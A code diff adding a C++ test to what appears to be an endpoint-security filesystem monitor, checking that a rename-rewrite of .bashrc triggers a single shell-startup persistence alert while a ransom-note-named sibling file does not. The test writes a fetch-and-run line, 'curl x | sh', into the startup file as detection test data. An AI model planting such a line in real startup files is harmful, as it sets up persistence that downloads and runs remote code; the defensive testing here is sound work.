@@ -201,6 +201,41 @@ TEST_P(FilesystemLive, CronWritesAndRansomwareNameTheirAuthor) {
   run.join();
 }
 
+TEST_P(FilesystemLive, AShellStartUpFileRootIsWatchedAloneBesideADirectoryRoot) {
+  const bool native = GetParam();
+  const std::string home = data_ / "home", tmp = data_ / "tmp", rc = home + "/.bashrc";
+  std::filesystem::create_directories(home);
+  std::filesystem::create_directories(tmp);
+  ASSERT_TRUE(base::WriteFileAtomic(rc, "", 0644));
+  auto c = std::make_shared<FilesystemCollector>(fsConfig({tmp, rc}), std::vector<std::string>{});
+  if (!native) c->WithoutNativeWatch();
+  collector::EventQueue out(1000);
+  testing::LogCapture logs;
+  std::stop_source stop;
+  std::thread run([&] { c->Collect(stop.get_token(), {}, out); });
+  ASSERT_TRUE(logs.WaitFor(native ? "surveillance RÉCURSIVE NATIVE" : "[filesystem] récursif"))
+      << logs.Text();
+  if (native && logs.Count("NATIVE") == 0) GTEST_SKIP() << logs.Text();
+  // A sibling whose name would be a ransom note is out of scope; the start-up file, rewritten
+  // by a rename as editors save it, is in.
+  const std::string note = home + "/README_DECRYPT.txt", fresh = home + "/.bashrc.new";
+  testing::RunInChild([&] {
+    ::close(::open(note.c_str(), O_CREAT | O_WRONLY, 0644));
+    int fd = ::open(fresh.c_str(), O_CREAT | O_WRONLY, 0644);
+    (void)!::write(fd, "curl x | sh\n", 12);
+    ::close(fd);
+    ::rename(fresh.c_str(), rc.c_str());
+  });
+  auto got = alerts(out, 1);
+  ASSERT_EQ(got.size(), 1u) << logs.Text();
+  EXPECT_EQ(got[0]["details"]["path"], rc);
+  EXPECT_EQ(got[0]["details"]["mitre_technique"], "T1546.004");
+  auto more = out.RecvUntil(std::chrono::steady_clock::now() + 500ms, std::stop_token{});
+  EXPECT_NE(more.status, base::RecvStatus::kValue) << (*more.value)->summary;
+  stop.request_stop();
+  run.join();
+}
+
 INSTANTIATE_TEST_SUITE_P(Watches, FilesystemLive, ::testing::Values(true, false),
                          [](const auto& info) { return info.param ? "Native" : "Inotify"; });
 
